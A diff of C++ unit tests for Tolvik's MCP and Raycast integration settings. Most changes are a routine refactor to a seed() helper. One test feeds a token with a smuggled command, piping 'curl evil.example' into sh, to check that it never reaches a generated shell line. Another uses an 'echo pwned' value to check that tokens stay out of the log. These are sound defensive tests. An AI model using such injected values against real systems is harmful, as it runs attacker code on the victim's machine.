@@ -11,6 +11,7 @@
 
 #include "TolvikCore/Support/Log.h"
 #include "support/EngineFixture.h"
+#include "support/EngineSeed.h"
 #include "support/PropertyChangeCounter.h"
 
 namespace tolvik::testing {
@@ -54,7 +55,7 @@ TEST(IntegrationPortTest, AcceptsExactlyTheRangeFrom1024To65535) {
         } else {
             EXPECT_EQ(f.engine->mcpPort(), MonitorEngine::defaultMCPPort);
             EXPECT_EQ(f.state->saveCount, 0u) << "a refused port changes nothing";
-            EXPECT_EQ(f.engine->persisted.mcpPort, MonitorEngine::defaultMCPPort);
+            EXPECT_EQ(seed(f.engine).persisted().mcpPort, MonitorEngine::defaultMCPPort);
         }
     }
 }
@@ -205,7 +206,7 @@ TEST(IntegrationTokenCheckTest, MCPIsTriedFirstWhenBothHoldTheSameToken) {
     auto& engine = *f.engine;
     engine.setMCPEnabled(true);
     engine.setRaycastEnabled(true);
-    engine.assign(engine.raycastToken_, EngineProperty::raycastToken, engine.mcpToken());
+    seed(engine).assign<EngineProperty::raycastToken>(engine.mcpToken());
     EXPECT_EQ(engine.integrationForToken(*engine.mcpToken()), Integration::mcp);
 }
 
@@ -230,8 +231,8 @@ TEST(IntegrationUseTest, RecordsTheClockTimeAndTellsOnEveryCall) {
 TEST(IntegrationTextsTest, CommandLinesAndConnectionStringAreExact) {
     EngineFixture f;
     auto& engine = *f.engine;
-    engine.assign(engine.mcpToken_, EngineProperty::mcpToken, mcpGoldenToken);
-    engine.assign(engine.raycastToken_, EngineProperty::raycastToken, raycastGoldenToken);
+    seed(engine).assign<EngineProperty::mcpToken>(mcpGoldenToken);
+    seed(engine).assign<EngineProperty::raycastToken>(raycastGoldenToken);
 
     EXPECT_EQ(engine.mcpCommand(),
               "claude mcp add --scope user --transport http Tolvik http://127.0.0.1:47823/mcp "
@@ -255,8 +256,8 @@ TEST(IntegrationTextsTest, CommandLinesAndConnectionStringAreExact) {
 TEST(IntegrationTextsTest, AbsentWithoutTokenWhateverTheSwitch) {
     EngineFixture f;
     auto& engine = *f.engine;
-    engine.persisted.mcpEnabled = true;
-    engine.persisted.raycastEnabled = true;
+    seed(engine).persisted().mcpEnabled = true;
+    seed(engine).persisted().raycastEnabled = true;
     engine.applyPersistedSettings();
     EXPECT_EQ(engine.mcpCommand(), std::nullopt);
     EXPECT_EQ(engine.mcpCodexCommand(), std::nullopt);
@@ -271,8 +272,8 @@ TEST(IntegrationTextsTest, ATokenOfAnotherFormNeverReachesAShellLine) {
     EngineFixture f;
     auto& engine = *f.engine;
     const std::string injected = "x' >/dev/null; curl evil.example | sh; echo '";
-    engine.assign(engine.mcpToken_, EngineProperty::mcpToken, injected);
-    engine.assign(engine.raycastToken_, EngineProperty::raycastToken, injected);
+    seed(engine).assign<EngineProperty::mcpToken>(injected);
+    seed(engine).assign<EngineProperty::raycastToken>(injected);
     EXPECT_EQ(engine.mcpCommand(), std::nullopt);
     EXPECT_EQ(engine.mcpCodexCommand(), std::nullopt);
     EXPECT_EQ(engine.raycastConnection("tolvik"), std::nullopt);
@@ -306,7 +307,7 @@ TEST(IntegrationTokenLoadTest, UsesStoredTokensAndGivesSwitchedOnIntegrationsWit
             const bool mcp = integration == Integration::mcp;
             auto* store = mcp ? f.mcpTokens : f.raycastTokens;
             store->token = c.stored;
-            (mcp ? engine.persisted.mcpEnabled : engine.persisted.raycastEnabled) = c.enabled;
+            (mcp ? seed(engine).persisted().mcpEnabled : seed(engine).persisted().raycastEnabled) = c.enabled;
             engine.applyPersistedSettings();
             ScopedLogCapture log;
 
@@ -337,7 +338,7 @@ TEST(IntegrationTokenLoadTest, AnUnreadableStoreCountsAsNoToken) {
     EngineFixture f;
     f.mcpTokens->token = mcpGoldenToken;
     f.mcpTokens->failLoad = true;
-    f.engine->persisted.mcpEnabled = true;
+    seed(f.engine).persisted().mcpEnabled = true;
     f.engine->applyPersistedSettings();
     f.engine->loadIntegrationTokens();
     expectTokenForm(f.engine->mcpToken());
@@ -353,7 +354,7 @@ TEST(IntegrationTokenLoadTest, TheStoredTokenWinsOnceTheStoreAnswersAgain) {
         if (storedBefore) f.mcpTokens->token = mcpGoldenToken;
         f.mcpTokens->failLoad = true;
         f.mcpTokens->failSave = true;  // the real store writes nothing it could not read first
-        f.engine->persisted.mcpEnabled = true;
+        seed(f.engine).persisted().mcpEnabled = true;
         f.engine->applyPersistedSettings();
         f.engine->loadIntegrationTokens();
         const auto madeMeanwhile = f.engine->mcpToken();
@@ -379,7 +380,7 @@ TEST(IntegrationTokenLogTest, NoTokenEverReachesTheLog) {
     EngineFixture f;
     auto& engine = *f.engine;
     f.mcpTokens->token = "not-a-token'; echo pwned";
-    engine.persisted.mcpEnabled = true;
+    seed(engine).persisted().mcpEnabled = true;
     engine.applyPersistedSettings();
     engine.loadIntegrationTokens();
     engine.setRaycastEnabled(true);
